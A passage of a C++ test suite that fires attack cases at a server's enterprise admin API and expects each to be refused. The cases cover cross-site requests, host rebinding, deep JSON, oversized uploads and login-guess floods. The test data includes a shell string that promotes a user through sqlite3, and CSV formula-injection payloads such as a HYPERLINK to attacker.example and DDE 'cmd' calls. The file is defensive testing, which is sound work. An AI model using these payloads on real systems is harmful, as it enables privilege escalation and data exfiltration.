// The server's attack-case table run against the enterprise routes: pages
// of other sites (with the admin's own login cookie riding along), bodies a
// browser may send without asking first, rebinding host names, deep JSON,
// bodiless POSTs, uploads nobody may make, parallel password guesses,
// throwaway user names, logins that would cost less than others, empty
// accounts, floods of guessed keys and of one caller's requests, the
// built-in password behind a proxy, editors ingesting what the admin did
// not allow, logins that would fill the disk, formulas in the audit CSV,
// floods from many addresses, and logins behind a proxy or over IPv6. The
// real server over real HTTP (the real program for the proxy).

#include <gtest/gtest.h>

#include <atomic>
#include <cstdio>
#include <filesystem>
#include <functional>
#include <map>
#include <set>
#include <thread>

#include <httplib.h>

#include "common/text.h"
#include "enterprise/enterprise_test_util.h"
#include "server/server_process_test_util.h"
#include "support/bind_mount.h"
#include "support/loopback_server.h"
#include "support/raw_http.h"

namespace zirn::enterprise {
namespace {

using namespace std::chrono_literals;
using testing_server::Reply;

struct Write {
  std::string method;
  std::string path;
  std::string body;  // JSON, or "" for none
};

class EnterpriseAttackTest : public testing::EnterpriseServerTest {
 protected:
  void SetUp() override {
    EnterpriseServerTest::SetUp();
    start_enterprise();
    Reply viewer = as_admin("POST", "/admin/users", Json{{"username", "vera"}, {"password", "pw"}});
    ASSERT_EQ(viewer.status, 200) << viewer.raw.body;
    viewer_id_ = viewer.body["user_id"];
    Reply login = send("POST", "/admin/login", dumps(Json{{"username", "admin"}, {"password", testing::ADMIN_PASSWORD}}));
    ASSERT_EQ(login.status, 200) << login.raw.body;
    cookie_ = cookie_of(login);
  }

  // Every enterprise route that changes state, with a body it would accept.
  std::vector<Write> writes() const {
    return {
        {"POST", "/admin/users", dumps(Json{{"username", "mallory"}, {"password", "pw"}, {"role", "admin"}})},
        {"PATCH", "/admin/users/" + viewer_id_, dumps(Json{{"role", "admin"}})},
        {"DELETE", "/admin/users/" + viewer_id_, ""},
        {"POST", "/admin/api-keys", dumps(Json{{"name", "stolen"}})},
        {"DELETE", "/admin/api-keys/" + boot_.key_prefix, ""},
        {"POST", "/admin/orgs", dumps(Json{{"org_id", "evil"}, {"name", "Evil"}})},
        {"POST", "/admin/backup", ""},
        {"POST", "/admin/logout", ""},
    };
  }

  void expect_untouched() {
    EXPECT_EQ(enterprise_->db.list_users().size(), 2u);
    EXPECT_EQ(enterprise_->db.list_api_keys().size(), keys_);
    EXPECT_EQ(enterprise_->db.list_orgs().size(), 1u);
    EXPECT_EQ(send("GET", "/admin/users", "", {{"Cookie", cookie_}}).status, 200) << "the session still stands";
    auto viewer = enterprise_->db.find_user(viewer_id_);
    ASSERT_TRUE(viewer.has_value());
    EXPECT_EQ(viewer->role, "viewer");
  }

  std::string viewer_id_;
  std::string cookie_;
  std::size_t keys_ = 1;
};

TEST_F(EnterpriseAttackTest, OtherSitesCantChangeAnything) {
  const HttpHeaders variants[] = {
      {{"Origin", "http://evil.example"}},
      {{"Origin", "null"}},
      {{"Origin", "https://127.0.0.1.evil.example"}},
      {{"Sec-Fetch-Site", "cross-site"}},
      {{"Origin", "http://evil.example"}, {"Sec-Fetch-Site", "same-origin"}},
  };
  // The admin's cookie rides along on another site's request; a key can be
  // sent by a page that stole it, and is refused the same way.
  for (const HttpHeaders& credentials : {HttpHeaders{{"Cookie", cookie_}}, HttpHeaders{{"X-API-Key", boot_.api_key}}}) {
    for (const Write& write : writes()) {
      for (const HttpHeaders& variant : variants) {
        HttpHeaders headers{{"Content-Type", "application/json"}};
        headers.insert(headers.end(), credentials.begin(), credentials.end());
        headers.insert(headers.end(), variant.begin(), variant.end());
        Reply reply = send(write.method, write.path, write.body, headers);
        EXPECT_EQ(reply.status, 403) << write.method << " " << write.path << " " << variant.front().second;
        EXPECT_EQ(reply.raw.body.find("PK"), std::string::npos) << "no backup leaves: " << write.path;
      }
    }
  }
  // The restore upload is refused on its head, before its body is stored.
  for (const HttpHeaders& variant : variants) {
    HttpHeaders headers{{"Content-Type", "application/zip"}, {"Cookie", cookie_}};
    headers.insert(headers.end(), variant.begin(), variant.end());
    EXPECT_EQ(send("POST", "/admin/restore", "PK\x03\x04", headers).status, 403) << variant.front().second;
  }
  expect_untouched();
}

// A shell on this machine reads and writes enterprise.db: an editor who could
// run one would make itself admin, and the history shows what such shells
// printed. Only admins run commands or read their output.
TEST_F(EnterpriseAttackTest, CommandsAndTheirOutputAreForAdminsOnly) {
  Reply editor = as_admin("POST", "/admin/users", Json{{"username", "ed"}, {"password", "pw"}, {"role", "editor"}});
  ASSERT_EQ(editor.status, 200) << editor.raw.body;
  const std::string editor_id = editor.body["user_id"];
  std::map<std::string, std::string> keys = {{"admin", boot_.api_key}};
  for (const auto& [role, user_id] : {std::pair<std::string, std::string>{"viewer", viewer_id_}, {"editor", editor_id}}) {
    keys[role] = as_admin("POST", "/admin/api-keys", Json{{"name", role}, {"user_id", user_id}}).body["api_key"];
    ASSERT_FALSE(keys[role].empty()) << role;
  }
  const std::filesystem::path marker = dir_.path() / "ran";
  const std::string promote =
      "sqlite3 '" + (dir_.path() / "data" / "enterprise.db").string() +
      "' \"update users set role='admin' where username='ed'\"; touch '" + marker.string() + "'";
  for (const char* role : {"viewer", "editor"}) {
    Reply refused = send("POST", "/exec", dumps(Json{{"cmd", promote}}), with_key(keys[role]));
    EXPECT_EQ(refused.status, 403) << role;
    EXPECT_EQ(send("GET", "/cmd-history", "", with_key(keys[role])).status, 403) << role;
  }
  EXPECT_FALSE(std::filesystem::exists(marker)) << "a command ran for a caller below admin";
  EXPECT_EQ(enterprise_->db.find_user(editor_id)->role, "editor");
  EXPECT_EQ(send("GET", "/admin/users", "", with_key(keys["editor"])).status, 403);

  // The admin's own command runs, and only the admin reads it back.
  Reply ran = send("POST", "/exec", dumps(Json{{"cmd", "touch '" + marker.string() + "'"}}), with_key(boot_.api_key));
  EXPECT_EQ(ran.status, 200) << ran.raw.body;
  EXPECT_TRUE(std::filesystem::exists(marker));
  Reply history = send("GET", "/cmd-history", "", with_key(boot_.api_key));
  ASSERT_EQ(history.status, 200);
  EXPECT_EQ(history.body["history"].size(), 1u);
}

// Text and form bodies need no pre-flight from a browser: the JSON routes
// refuse them, and restore takes a ZIP archive only.
TEST_F(EnterpriseAttackTest, BodiesMustBeOfTheirDeclaredType) {
  for (const Write& write : writes()) {
    if (write.body.empty()) continue;
    for (const char* type : {"text/plain", "application/x-www-form-urlencoded", ""}) {
      HttpHeaders headers{{"X-API-Key", boot_.api_key}};
      if (*type) headers.emplace_back("Content-Type", type);
      Reply reply = send(write.method, write.path, write.body, headers);
      EXPECT_EQ(reply.status, 422) << write.path << " " << type;
    }
  }
  for (const char* type : {"text/plain", "application/x-www-form-urlencoded", "application/json"}) {
    Reply reply = send("POST", "/admin/restore", "PK\x03\x04", with_key(boot_.api_key, {{"Content-Type", type}}));
    EXPECT_EQ(reply.status, 415) << type;
  }
  expect_untouched();
}

TEST_F(EnterpriseAttackTest, RebindingHostNamesReadNothing) {
  const std::string port = ":" + std::to_string(app_->bound_port());
  for (const char* path : {"/admin", "/admin/users", "/admin/api-keys", "/admin/orgs", "/admin/audit",
                           "/admin/audit?format=csv", "/admin/stats", "/admin/rt-stats"}) {
    for (const std::string& host : {"evil.example" + port, "192.168.1.7" + port}) {
      Reply reply = send("GET", path, "", with_key(boot_.api_key, {{"Host", host}}));
      EXPECT_EQ(reply.status, 403) << path << " " << host;
      EXPECT_EQ(reply.raw.body.find("vera"), std::string::npos) << path;
    }
  }
  Reply backup = send("POST", "/admin/backup", "", with_key(boot_.api_key, {{"Host", "evil.example" + port}}));
  EXPECT_EQ(backup.status, 403);
  EXPECT_EQ(backup.raw.body.find("PK"), std::string::npos);
}

TEST_F(EnterpriseAttackTest, DeepJsonIsRefusedOnEveryBodyRoute) {
  std::string deep;
  for (int level = 0; level < 50000; ++level) deep += "{\"a\":";
  deep += "1";
  for (int level = 0; level < 50000; ++level) deep += "}";
  for (const Write& write : writes()) {
    if (write.body.empty()) continue;
    Reply reply = send(write.method, write.path, deep, with_key(boot_.api_key));
    EXPECT_EQ(reply.status, 422) << write.path << " " << reply.raw.body.substr(0, 200);
  }
  // The login takes little: too deep within its bound, too long beyond it.
  std::string deep_login;
  for (std::size_t level = 0; level <= MAX_JSON_DEPTH; ++level) deep_login += "{\"a\":";
  deep_login += "1" + std::string(MAX_JSON_DEPTH + 1, '}');
  ASSERT_LT(deep_login.size(), LOGIN_MAX_BODY_BYTES);
  EXPECT_EQ(send("POST", "/admin/login", deep_login).status, 422);
  EXPECT_EQ(send("POST", "/admin/login", deep).status, 413);
  expect_untouched();
}

// `curl -X POST URL` with a key and no body: answered at once.
TEST_F(EnterpriseAttackTest, BodilessPostsAreAnsweredAtOnce) {
  struct Case {
    std::string path;
    int status;
  };
  const Case cases[] = {
      {"/admin/users", 422},
      {"/admin/login", 422},
      {"/admin/restore", 415},
      {"/admin/backup", 200},
  };
  for (const Case& c : cases) {
    ::zirn::testing::RawConnection connection(app_->bound_port());
    ASSERT_TRUE(connection.send("POST " + c.path + " HTTP/1.1\r\nHost: 127.0.0.1\r\nX-API-Key: " + boot_.api_key +
                                "\r\nUser-Agent: curl/7.88\r\n\r\n"));
    const std::string response = connection.read_response();
    EXPECT_EQ(::zirn::testing::status_of(response), c.status) << c.path << " " << response.substr(0, 300);
  }
}

// A restore upload that nobody may make is refused on its head: the server
// neither waits for nor stores gigabytes it will throw away.
TEST_F(EnterpriseAttackTest, UploadsNobodyMayMakeAreRefusedBeforeTheBody) {
  const std::string viewer_key =
      as_admin("POST", "/admin/api-keys", Json{{"name", "v"}, {"user_id", viewer_id_}}).body["api_key"];
  ASSERT_FALSE(viewer_key.empty());
  keys_ = 2;
  struct Case {
    std::string credentials;
    int status;
  };
  const Case cases[] = {
      {"", 401},
      {"X-API-Key: zk_not_a_key\r\n", 401},
      {"X-API-Key: " + viewer_key + "\r\n", 403},
  };
  for (const Case& c : cases) {
    ::zirn::testing::RawConnection connection(app_->bound_port());
    ASSERT_TRUE(connection.send("POST /admin/restore HTTP/1.1\r\nHost: 127.0.0.1\r\n" + c.credentials +
                                "Content-Type: application/zip\r\nContent-Length: 4000000000\r\n\r\nPK"));
    const std::string response = connection.read_response();
    EXPECT_EQ(::zirn::testing::status_of(response), c.status) << c.credentials << response.substr(0, 300);
  }
  // Refusals are audited like any other.
  Reply audit = as_admin("GET", "/admin/audit?action=unauthorized");
  EXPECT_GE(audit.body["count"].get<int>(), 1);
  // The admin's own upload over the limit is refused on its head too.
  ::zirn::testing::RawConnection big(app_->bound_port());
  ASSERT_TRUE(big.send("POST /admin/restore HTTP/1.1\r\nHost: 127.0.0.1\r\nX-API-Key: " + boot_.api_key +
                       "\r\nContent-Type: application/zip\r\nContent-Length: 99999999999999\r\n\r\n"));
  EXPECT_EQ(::zirn::testing::status_of(big.read_response()), 413);
  expect_untouched();
}

// Guesses sent all at once get no more password checks than guesses sent
// one by one, and one user's lock-out leaves the others' logins alone.
TEST_F(EnterpriseAttackTest, ParallelGuessesGetTheLimitAndLockOutOnlyTheirUser) {
  serve({64, 1 << 20, 5, 5});  // enough workers that the guesses really run at once
  constexpr int GUESSES = 40;
  std::atomic<int> checked{0};
  std::atomic<int> limited{0};
  std::vector<std::thread> guessers;
  for (int idx = 0; idx < GUESSES; ++idx) {
    guessers.emplace_back([&, idx] {
      Reply reply = send("POST", "/admin/login", dumps(Json{{"username", "vera"}, {"password", "guess-" + std::to_string(idx)}}));
      if (reply.status == 401) ++checked;
      if (reply.status == 429) ++limited;
    });
  }
  for (std::thread& guesser : guessers) guesser.join();
  EXPECT_EQ(checked.load(), static_cast<int>(LOGIN_FAILURES_ALLOWED));
  EXPECT_EQ(limited.load(), GUESSES - static_cast<int>(LOGIN_FAILURES_ALLOWED));
  // vera is locked out from this address, even with her password...
  EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", "vera"}, {"password", "pw"}})).status, 429);
  // ...and the admin, from the same address, is not.
  Reply admin = send("POST", "/admin/login", dumps(Json{{"username", "admin"}, {"password", testing::ADMIN_PASSWORD}}));
  EXPECT_EQ(admin.status, 200) << admin.raw.body;
  // Successful logins don't use up the admin's attempts.
  for (std::size_t idx = 0; idx < LOGIN_FAILURES_ALLOWED + 2; ++idx) {
    EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", "admin"}, {"password", testing::ADMIN_PASSWORD}})).status,
              200);
  }
}

// One address sent a login for each of 10,000 throwaway names, to push the
// admin's lock-out out of the limiter's table, and then had fresh guesses;
// with the built-in password, beyond loopback, the flood cost no password
// check. Now the address runs out of attempts over all the names it tries,
// each attempt costs a check, and the lock-out stands.
TEST_F(EnterpriseAttackTest, ThrowawayNamesNeitherFlushALockOutNorBuyGuesses) {
  enterprise_->default_password_refused = true;  // served beyond loopback
  auto login = [&](const std::string& username, const std::string& password) {
    return send("POST", "/admin/login", dumps(Json{{"username", username}, {"password", password}})).status;
  };
  for (std::size_t idx = 0; idx < LOGIN_FAILURES_ALLOWED; ++idx) EXPECT_EQ(login("admin", "guess"), 401);
  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD), 429);

  const std::uint64_t checks_before = password_checks_run();
  constexpr std::size_t THROWAWAY = RateLimiter::MAX_KEYS + 10;
  constexpr std::size_t SENDERS = 4;
  std::atomic<std::size_t> checked{0};
  std::atomic<std::size_t> limited{0};
  std::vector<std::thread> senders;
  for (std::size_t sender = 0; sender < SENDERS; ++sender) {
    senders.emplace_back([&, sender] {
      for (std::size_t idx = sender; idx < THROWAWAY; idx += SENDERS) {
        const int status = login("throwaway-" + std::to_string(idx), std::string(DEFAULT_ADMIN_PASSWORD));
        if (status == 401) ++checked;
        if (status == 429) ++limited;
      }
    });
  }
  for (std::thread& thread : senders) thread.join();
  const std::size_t left = LOGIN_FAILURES_PER_ADDRESS - LOGIN_FAILURES_ALLOWED;
  EXPECT_EQ(checked.load(), left);
  EXPECT_EQ(limited.load(), THROWAWAY - left);
  EXPECT_EQ(password_checks_run() - checks_before, left) << "every attempt answered 401 cost one check";
  EXPECT_EQ(login("admin", testing::ADMIN_PASSWORD), 429) << "the admin's lock-out was flushed";
  EXPECT_EQ(login("vera", "pw"), 429) << "the address has no attempts left for any name";
}

// Every login that reaches the password check costs one check, whatever
// the name or password: unknown names, the built-in password beyond
// loopback (refused, but after its check) and a user that holds it.
// Counted in checks, not timed.
TEST_F(EnterpriseAttackTest, EveryLoginCostsOnePasswordCheck) {
  ASSERT_EQ(as_admin("POST", "/admin/users", Json{{"username", "old"}, {"password", DEFAULT_ADMIN_PASSWORD}}).status,
            200);
  enterprise_->default_password_refused = true;
  struct Case {
    std::string username;
    std::string password;
    int status;
  };
  const Case cases[] = {
      {"admin", testing::ADMIN_PASSWORD, 200},
      {"vera", "pw", 200},
      {"admin", "wrong", 401},
      {"nobody", "wrong", 401},
      {"nobody", std::string(DEFAULT_ADMIN_PASSWORD), 401},
      {"admin", std::string(DEFAULT_ADMIN_PASSWORD), 401},
      {"old", std::string(DEFAULT_ADMIN_PASSWORD), 401},
      {"old", "wrong", 401},
      {"Admin", testing::ADMIN_PASSWORD, 401},
      {std::string(5000, 'n'), "x", 401},
  };
  for (const Case& c : cases) {
    const std::uint64_t before = password_checks_run();
    Reply reply = send("POST", "/admin/login", dumps(Json{{"username", c.username}, {"password", c.password}}));
    EXPECT_EQ(reply.status, c.status) << c.username.substr(0, 20) << " / " << c.password;
    EXPECT_EQ(password_checks_run() - before, 1u) << c.username.substr(0, 20) << " / " << c.password;
  }
}

// An account with an empty name or password is one anyone could open: no
// such account is made, and no login without both opens a session.
TEST_F(EnterpriseAttackTest, EmptyNamesAndPasswordsOpenNothing) {
  // Names are trimmed; blank ones, ones holding control characters (or
  // only invisible ones), and blank passwords are refused.
  const std::vector<std::pair<std::string, std::string>> refused = {
      {"", ""},         {"", "pw"},           {"nopw", ""},        {"  ", "pw"},           {"\t\n", "pw"},
      {"\u3000", "pw"}, {"ann", "  "},         {"ann", "\t"},       {std::string("a\0b", 3), "pw"},
      {"a\rb", "pw"},   {"ann\nadmin", "pw"}, {"a\x7f", "pw"},     {"a\u0085nn", "pw"},    {"\u202eadmin", "pw"},
      {"a\u2028b", "pw"}, {"\u200b\u200b", "pw"}, {" \u200d ", "pw"},
  };
  for (const auto& [username, password] : refused) {
    Reply created = as_admin("POST", "/admin/users", Json{{"username", username}, {"password", password}});
    EXPECT_EQ(created.status, 422) << Json(username) << " / " << Json(password);
    EXPECT_TRUE(created.body.contains("detail")) << created.raw.body;
  }
  for (const Json& body : {Json::object(), Json{{"username", ""}, {"password", ""}}, Json{{"password", "pw"}},
                           Json{{"username", "admin"}}, Json{{"username", "vera"}, {"password", ""}}}) {
    Reply login = send("POST", "/admin/login", dumps(body));
    EXPECT_EQ(login.status, 422) << body;
    EXPECT_EQ(login.raw.header("Set-Cookie"), "") << body;
  }
  expect_untouched();
  // A name with blanks around it is the name without them.
  Reply trimmed = as_admin("POST", "/admin/users", Json{{"username", " \tann\u3000"}, {"password", " her pw "}});
  ASSERT_EQ(trimmed.status, 200) << trimmed.raw.body;
  EXPECT_EQ(trimmed.body["username"], "ann");
  EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", "ann"}, {"password", " her pw "}})).status, 200);
  EXPECT_EQ(as_admin("POST", "/admin/users", Json{{"username", "ann "}, {"password", "pw"}}).status, 400)
      << "the same name";
}

// One viewer's key sent a flood of requests that pushed every earlier row
// out of the capped log, the admin's changes included. Now a caller's rows
// past its limit are counted in one summary row (however many distinct
// paths it floods), the admin's changes and other callers' rows stay, and
// every login attempt leaves a row (the name as given, the address, how it
// ended; never the password).
TEST_F(EnterpriseAttackTest, OneCallersFloodPushesOutNobodyElsesRows) {
  const std::string vera_key =
      as_admin("POST", "/admin/api-keys", Json{{"name", "vera's"}, {"user_id", viewer_id_}}).body["api_key"];
  ASSERT_FALSE(vera_key.empty());
  keys_ = 2;
  Reply walt = as_admin("POST", "/admin/users", Json{{"username", "walt"}, {"password", "walt-pw"}});
  ASSERT_EQ(walt.status, 200);
  const std::string walt_key =
      as_admin("POST", "/admin/api-keys", Json{{"name", "walt's"}, {"user_id", walt.body["user_id"]}}).body["api_key"];
  EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", "vera"}, {"password", "not-her-password"}})).status,
            401);
  EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", "walt"}, {"password", "walt-pw"}})).status, 200);

  constexpr std::size_t FLOOD = CALLER_ROWS_ALLOWED + 240;
  for (std::size_t idx = 0; idx < FLOOD; ++idx) {
    const std::string path = idx % 2 == 0 ? "/stats" : "/nowhere-" + std::to_string(idx);
    get(path, {{"X-API-Key", vera_key}});
    if (idx % 100 == 0) {
      EXPECT_EQ(get("/sources", {{"X-API-Key", walt_key}}).status, 200);
    }
  }
  Json rows = as_admin("GET", "/admin/audit?limit=-1").body["audit"];
  std::size_t vera_written = 0;
  std::size_t vera_counted = 0;
  std::size_t vera_summaries = 0;
  std::size_t walt_reads = 0;
  std::set<std::string> logins;
  for (const Json& row : rows) {
    const std::string action = row["action"];
    for (const char* password : {"not-her-password", "walt-pw"}) {
      EXPECT_EQ(row.dump().find(password), std::string::npos) << "a password in the log: " << row.dump();
    }
    if (action == "login") logins.insert(row["username"].get<std::string>() + " " + row["detail"].get<std::string>() +
                                         " " + row["ip"].get<std::string>());
    if (row["username"] == "walt" && action == "GET /sources") ++walt_reads;
    if (row["username"] != "vera") continue;
    if (action == "audit_dropped") {
      ++vera_summaries;
      const std::string detail = row["detail"];
      vera_counted += std::stoul(detail.substr(0, detail.find(' ')));
      EXPECT_EQ(row["user_id"], viewer_id_);
      EXPECT_EQ(row["ip"], "127.0.0.1");
      EXPECT_NE(detail.find("'GET /stats' "), std::string::npos) << detail;
    } else if (action != "login") {
      ++vera_written;
    }
  }
  EXPECT_EQ(vera_written, CALLER_ROWS_ALLOWED);
  EXPECT_EQ(vera_written + vera_counted, FLOOD);
  EXPECT_GE(vera_summaries, 1u);
  EXPECT_LE(vera_summaries, 2u) << "one summary per report, not one per path";
  EXPECT_EQ(walt_reads, (FLOOD + 99) / 100);
  // The admin's changes are all there, one row each.
  std::size_t admin_changes = 0;
  for (const Json& row : rows) {
    if (row["username"] == "admin" && row["action"].get<std::string>().starts_with("POST /admin/")) ++admin_changes;
  }
  EXPECT_EQ(admin_changes, 4u) << "vera, walt and two keys";
  EXPECT_EQ(logins, (std::set<std::string>{"admin success 127.0.0.1", "vera failed 127.0.0.1",
                                           "walt success 127.0.0.1"}));
}

// A proxy on this machine serves the server to others (ZIRN_ALLOWED_HOSTS
// names it; the server itself listens on loopback): that is serving beyond
// loopback. Without a password of its own the program doesn't start; with
// one, the built-in password opens no account, even one that still holds it.
TEST_F(EnterpriseAttackTest, TheBuiltInPasswordNeverReachesAProxysVisitors) {
  const std::filesystem::path data = dir_.path() / "proxied";
  std::filesystem::create_directories(data);
  const std::vector<std::string> served_beyond = {"zirn.lan", "ZIRN.LAN:8080", "*", "localhost,zirn.lan",
                                                  "127.0.0.1, 10.0.0.5"};
  for (const std::string& hosts : served_beyond) {
    testing_server::ServerProcess refused(data, dir_.path() / "refused.log",
                                          {{"ZIRN_ENTERPRISE", "1"}, {"ZIRN_HOST", "127.0.0.1"},
                                           {"ZIRN_ALLOWED_HOSTS", hosts}, {"ZIRN_ADMIN_PASSWORD", ""}});
    ASSERT_GT(refused.pid(), 0);
    std::optional<int> status = refused.wait_for_exit(30);
    ASSERT_TRUE(status.has_value()) << hosts << ": it serves with the built-in password";
    EXPECT_NE(*status, 0) << hosts;
    EXPECT_NE(refused.console().find("needs ZIRN_ADMIN_PASSWORD"), std::string::npos) << refused.console();
  }
  // A blank password is no password: anyone could type it.
  for (const char* blank : {" ", "  \t", "\n"}) {
    testing_server::ServerProcess refused(data, dir_.path() / "blank.log",
                                          {{"ZIRN_ENTERPRISE", "1"}, {"ZIRN_HOST", "127.0.0.1"},
                                           {"ZIRN_ALLOWED_HOSTS", "zirn.lan"}, {"ZIRN_ADMIN_PASSWORD", blank}});
    ASSERT_GT(refused.pid(), 0);
    std::optional<int> status = refused.wait_for_exit(30);
    ASSERT_TRUE(status.has_value()) << Json(blank) << ": it serves with a blank password";
    EXPECT_NE(*status, 0) << Json(blank);
    EXPECT_NE(refused.console().find("needs ZIRN_ADMIN_PASSWORD"), std::string::npos) << refused.console();
  }
  {
    EnterpriseDB store(data);
    store.bootstrap("set-pw");
    store.create_user("old", std::string(DEFAULT_ADMIN_PASSWORD), "admin");
  }
  testing_server::ServerProcess proxied(data, dir_.path() / "proxied.log",
                                        {{"ZIRN_ENTERPRISE", "1"}, {"ZIRN_HOST", "127.0.0.1"},
                                         {"ZIRN_ALLOWED_HOSTS", "zirn.lan"}, {"ZIRN_ADMIN_PASSWORD", "set-pw"}});
  const int port = proxied.wait_for_port();
  ASSERT_GT(port, 0) << proxied.console();
  base_ = "http://127.0.0.1:" + std::to_string(port);
  auto login = [&](const std::string& username, const std::string& password) {
    return send("POST", "/admin/login", dumps(Json{{"username", username}, {"password", password}}),
                {{"Content-Type", "application/json"}, {"Host", "zirn.lan"}});
  };
  Reply old = login("old", std::string(DEFAULT_ADMIN_PASSWORD));
  EXPECT_EQ(old.status, 401) << old.raw.body;
  EXPECT_EQ(old.raw.header("Set-Cookie"), "");
  EXPECT_EQ(login("admin", "set-pw").status, 200);
}

// Guessed keys past the per-address cap leave no row each, but the log
// says how many there were and from where.
TEST_F(EnterpriseAttackTest, GuessedKeysAreAllAccountedForInTheLog) {
  constexpr std::size_t GUESSES = 45;
  for (std::size_t idx = 0; idx < GUESSES; ++idx) {
    EXPECT_EQ(get("/search?q=x", {{"X-API-Key", "zirn_defa_guess" + std::to_string(idx)}}).status, 401);
  }
  Json rows = as_admin("GET", "/admin/audit?limit=-1").body["audit"];
  std::size_t written = 0;
  std::size_t counted = 0;
  for (const Json& row : rows) {
    if (row["action"] == "unauthorized") ++written;
    if (row["action"] != "audit_dropped") continue;
    EXPECT_EQ(row["resource"], "unauthorized");
    EXPECT_EQ(row["ip"], "127.0.0.1");
    const std::string detail = row["detail"];
    counted += std::stoul(detail.substr(0, detail.find(' ')));
    EXPECT_NE(detail.find("127.0.0.1 "), std::string::npos) << detail;
  }
  EXPECT_EQ(written, UNAUTHORIZED_ROWS_ALLOWED);
  EXPECT_EQ(written + counted, GUESSES);
}

// Five logins with a 20 MiB name each grew enterprise.db by 105 MB. A login
// body is bounded (refused before it is read), and so is what a row keeps
// of a name, or of any text a caller without a login chooses.
TEST_F(EnterpriseAttackTest, ALoginCarriesLittleAndItsRowKeepsLess) {
  namespace fs = std::filesystem;
  const fs::path db_file = dir_.path() / "data" / "enterprise.db";
  auto stored_bytes = [&] {
    std::error_code error;
    const auto wal = fs::file_size(db_file.string() + "-wal", error);
    return fs::file_size(db_file) + (error ? 0 : wal);
  };
  const std::uintmax_t before = stored_bytes();
  const std::string huge(20u << 20, 'n');
  for (int attempt = 0; attempt < 3; ++attempt) {
    EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", huge}, {"password", "x"}})).status, 413);
  }
  // Refused on its head: the server waits for none of it.
  ::zirn::testing::RawConnection unsent(app_->bound_port());
  ASSERT_TRUE(unsent.send("POST /admin/login HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n"
                          "Content-Length: 20971520\r\n\r\n{\"username\": \""));
  EXPECT_EQ(::zirn::testing::status_of(unsent.read_response()), 413);

  // Within the bound, a long name is checked as any other; its row keeps
  // a part of it.
  std::string long_name;
  while (long_name.size() + 8 < LOGIN_MAX_BODY_BYTES / 4) long_name += "né";  // é is sent as \\u00e9
  EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", long_name}, {"password", "x"}})).status, 401);
  const std::string long_path = "/" + std::string(4000, 'p');
  EXPECT_EQ(get(long_path).status, 401);
  Json rows = as_admin("GET", "/admin/audit?limit=-1").body["audit"];
  bool named = false;
  bool pathed = false;
  for (const Json& row : rows) {
    for (const char* field : {"username", "action", "resource", "detail", "ip"}) {
      const std::size_t bound =
          std::string_view(field) == "username" ? AUDIT_NAME_MAX_CODE_POINTS : AUDIT_TEXT_MAX_CODE_POINTS;
      EXPECT_LE(code_point_count(row[field].get<std::string>()), bound) << field;
    }
    if (row["action"] == "login" && row["username"].get<std::string>().starts_with("nénéné")) {
      named = true;
      EXPECT_EQ(row["username"], cut_code_points(long_name, AUDIT_NAME_MAX_CODE_POINTS - 1) + "…");
    }
    if (row["action"] == "unauthorized" && row["detail"].get<std::string>().starts_with("GET /ppp")) {
      pathed = true;
      EXPECT_TRUE(row["detail"].get<std::string>().ends_with("p…"));
    }
  }
  EXPECT_TRUE(named) << "the long name's attempt left its row";
  EXPECT_TRUE(pathed) << "the long path's refusal left its row";
  EXPECT_LT(stored_bytes(), before + (1u << 20));
}

// A login name chosen by anyone came out of the CSV export as a live
// formula. Every value a spreadsheet would run shows as text.
TEST_F(EnterpriseAttackTest, TheAuditCsvRunsNoFormulas) {
  const std::string formulas[] = {"=HYPERLINK(\"http://attacker.example/?\"&A1,\"open\")", "+cmd|' /C calc'!A0",
                                  "-2+3+cmd|' /C calc'!A0", "@SUM(1+1)*cmd|' /C calc'!A0", "\t=1+1", "\r=1+1",
                                  " =1+1"};
  for (const std::string& name : formulas) {
    EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", name}, {"password", "x"}})).status, 401);
  }
  Reply csv = as_admin("GET", "/admin/audit?format=csv&action=login&limit=-1");
  ASSERT_EQ(csv.status, 200);
  for (const std::string& name : formulas) {
    std::string quoted;
    for (char c : name) quoted += c == '"' ? std::string("\"\"") : std::string(1, c);
    EXPECT_NE(csv.raw.body.find(",\"'" + quoted + "\","), std::string::npos) << name;
    EXPECT_EQ(csv.raw.body.find(",\"" + quoted + "\","), std::string::npos) << name;
  }
  // The JSON reply keeps the names as given.
  EXPECT_EQ(as_admin("GET", "/admin/audit?action=login&limit=1").body["audit"][0]["username"], formulas[6]);
}

// 4,000 loopback addresses with 31 guessed keys each filled the whole log
// (the fold was per address) and left no row of a signed-in user or a
// login. Rows of requests without a login are now also bounded over all
// addresses; what is not written one by one is counted, with its addresses.
TEST_F(EnterpriseAttackTest, ManyAddressesWriteNoMoreRowsThanOne) {
  enterprise_->clients = ClientAddresses({"127.0.0.1"});  // a proxy on this machine forwards them all
  constexpr std::size_t ADDRESSES = 40;
  constexpr std::size_t GUESSES = UNAUTHORIZED_ROWS_ALLOWED + 1;
  // An IPv6 client's whole /64 is one address.
  for (std::size_t guess = 0; guess < GUESSES; ++guess) {
    get("/search?q=x", {{"X-Forwarded-For", "2001:db8:7:7::" + std::to_string(guess + 1)}});
  }
  for (std::size_t address = 0; address < ADDRESSES; ++address) {
    for (std::size_t guess = 0; guess < GUESSES; ++guess) {
      const std::string client = "10.7." + std::to_string(address) + ".1";
      EXPECT_EQ(get("/search?q=x", {{"X-API-Key", "zirn_defa_guess" + std::to_string(guess)},
                                    {"X-Forwarded-For", client}})
                    .status,
                401);
    }
  }
  EXPECT_EQ(send("POST", "/admin/login", dumps(Json{{"username", "vera"}, {"password", "pw"}})).status, 200);
  Json rows = as_admin("GET", "/admin/audit?limit=-1").body["audit"];
  std::size_t written = 0;
  std::size_t counted = 0;
  std::size_t from_v6 = 0;
  std::set<std::string> addresses;
  for (const Json& row : rows) {
    if (row["action"] == "unauthorized") {
      ++written;
      addresses.insert(row["ip"].get<std::string>());
      if (row["ip"].get<std::string>().starts_with("2001:db8:7:7::")) ++from_v6;
    }
    if (row["action"] != "audit_dropped" || row["resource"] != "unauthorized") continue;
    const std::string detail = row["detail"];
    counted += std::stoul(detail.substr(0, detail.find(' ')));
  }
